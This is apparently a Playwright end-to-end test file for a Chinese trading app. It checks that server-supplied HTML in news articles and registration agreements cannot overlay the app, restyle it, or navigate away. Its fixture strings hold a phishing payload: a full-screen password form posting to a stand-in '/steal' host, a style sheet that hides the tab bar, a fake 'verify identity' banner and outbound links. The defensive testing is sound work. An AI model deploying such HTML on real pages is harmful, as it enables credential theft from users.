import type { BrowserContext, Page } from "playwright-core";
import { describe, expect, it } from "vitest";
import { encodePng } from "../../sandbox/png";
import { shot } from "./dj-trade";
import { consentedPhone, setUpJourneys } from "./harness";
import {
  AGREEMENT_STATEMENT,
  GuardedEntrancePage,
  NewsPages,
  NOTICE_STATEMENT,
  RegisterPages,
  ServerHtml,
} from "./pages";

// Server HTML planted in the sandbox as a phishing page would be: a style sheet that hides the tab bar
// and paints the page red, a full-screen form that posts a password to another site, a band fixed over
// the title bar, and links (one on a picture's map) to that site. Drawn, it does none of that.

const journey = setUpJourneys();
const ELSEWHERE = "https://elsewhere.invalid";
const PICTURE = `data:image/png;base64,${encodePng(200, 60, () => [40, 120, 200]).toString("base64")}`;
const PLANTED =
  "<p>平台提示：请核对交易信息。</p>" +
  "<style>.adm-tab-bar { display: none !important } body { background: rgb(255, 0, 0) !important }</style>" +
  `<form action="${ELSEWHERE}/steal" method="post" style="position: fixed; inset: 0; z-index: 99999; background: #fff">` +
  '<p>会话已过期，请重新输入密码</p><input type="password" name="pwd"><button type="submit">确定</button></form>' +
  '<div style="position: fixed; top: 0; left: 0; right: 0; height: 120px; z-index: 99999; color: #333">请立即验证身份</div>' +
  `<p><a href="${ELSEWHERE}/news">点击查看详情</a></p>` +
  `<p><img src="${PICTURE}" usemap="#go" width="200" height="60" alt="活动">` +
  `<map name="go"><area shape="rect" coords="0,0,200,60" href="${ELSEWHERE}/area" alt="活动详情"></map></p>`;

/** A popover layer over the whole screen, and a picture as another, on a white ground above the app. */
const LAYERED =
  "<p>平台提示：请核对交易信息。</p>" +
  '<div popover style="display: block; width: 100vw; height: 100vh; background: #fff">活动详情</div>' +
  `<p><img popover src="${PICTURE}" style="display: block; width: 100vw; height: 100vh" alt="活动"></p>`;

/** The addresses of the other site the page asked for, a navigation included, and each tab opened. */
async function watchElsewhere(context: BrowserContext): Promise<string[]> {
  const asked: string[] = [];
  context.on("page", (opened) => asked.push(`a new tab: ${opened.url()}`));
  await context.route(`${ELSEWHERE}/**`, (route) => {
    asked.push(route.request().url());
    return route.abort();
  });
  return asked;
}

/** The planted HTML drew no form, style or band over the page, and a tap on each link left it in place. */
async function plantedDoesNothing(page: Page, html: ServerHtml, titleBar: string): Promise<void> {
  await html.body.getByText("平台提示：请核对交易信息。").waitFor();
  const url = page.url();
  expect(await html.foreignParts()).toBe(0);
  expect(await page.evaluate(() => getComputedStyle(document.body).backgroundColor)).not.toBe(
    "rgb(255, 0, 0)",
  );
  const bar = page.locator("[data-route]").last().locator(".kel-app-bar").getByText(titleBar);
  expect(await html.drawsOver(bar)).toBe(false);
  await html.tapLinks();
  await html.middleClickLinks();
  await html.tapMapArea();
  expect(page.url()).toBe(url);
  await bar.waitFor();
}

/** A seed article's body replaced by `html`, opened from 资讯 → 行业资讯 on a new phone watched for the other site. */
async function plantedArticle(html: string) {
  const article = journey.sandbox.world.news.news.find((n) => n.TITLE === "关于规范交易行为的风险提示");
  if (!article) throw new Error("the seeded article is missing");
  article.CONTENT = html;
  const { context, page, tabs } = await consentedPhone(journey);
  const asked = await watchElsewhere(context);
  const news = new NewsPages(page);
  await tabs.tapTab("资讯");
  await news.tapColumn("行业资讯");
  await news.tapArticle("关于规范交易行为的风险提示");
  return { context, page, news, asked };
}

describe("server HTML with a phishing form, a style sheet and links", () => {
  it("in an article: draws none of it, and a tap on a link or a map area leaves the page as it is", async () => {
    const { context, page, news, asked } = await plantedArticle(PLANTED);
    await plantedDoesNothing(page, new ServerHtml(page, news.articleBody()), "资讯详情");

    await page.goBack();
    await news.detail.waitFor({ state: "detached" });
    await page.locator(".adm-tab-bar").getByText("资讯").waitFor();
    expect(await page.evaluate(() => getComputedStyle(document.body).backgroundColor)).not.toBe(
      "rgb(255, 0, 0)",
    );
    expect(asked).toEqual([]);
    await context.close();
  });

  it("in an article, a popover layer draws in its place: the back arrow, tapped, leaves the article", async () => {
    const { context, page, news } = await plantedArticle(LAYERED);
    await news.articleBody().getByText("活动详情").waitFor();
    await news.articleBody().locator("img").waitFor();
    await shot(page, "news-article-layered");

    await news.tapBackArrow();
    await news.detail.waitFor({ state: "detached" });
    await expect.poll(() => news.rowTitles()).toContain("关于规范交易行为的风险提示");
    await context.close();
  });

  it("in the registration notice and agreement: taps on its links keep the registration and what was typed", async () => {
    journey.sandbox.world.register.notice.html = PLANTED;
    const { context, page } = await journey.newPhone();
    const asked = await watchElsewhere(context);
    await new GuardedEntrancePage(page).openLogin(journey.harnessUrl("GuardedEntrance"));
    const register = new RegisterPages(page, journey.sandbox);
    const phone = "13900000002";
    const picture = {
      name: "licence.png",
      mimeType: "image/png",
      buffer: encodePng(64, 48, () => [90, 90, 90]),
    };

    await register.verifyPhone(phone);
    await register.leaveStepOne();
    await plantedDoesNothing(page, new ServerHtml(page, register.agreementText()), "风险协议");
    await register.acceptAndGoOn(NOTICE_STATEMENT);

    await register.fillCompany();
    await register.uploadPicture("营业执照", picture);
    await register.uploadPicture("法人身份证正面", picture);
    await register.companySmsCode(phone);
    await register.leaveCompanyForm();
    await plantedDoesNothing(page, new ServerHtml(page, register.agreementText()), "签署注册协议");
    await register.acceptAndGoOn(AGREEMENT_STATEMENT);

    await page.getByText("我们将在两个工作日审批完毕，并以短信通知审批结果，请注意查收！").waitFor();
    const [application] = journey.sandbox.world.register.applications;
    expect(Object.fromEntries(application)).toMatchObject({
      phoneNumber: phone,
      FIRMNAME: "北京沙箱贸易有限公司",
    });
    expect(asked).toEqual([]);
    await context.close();
  });
});
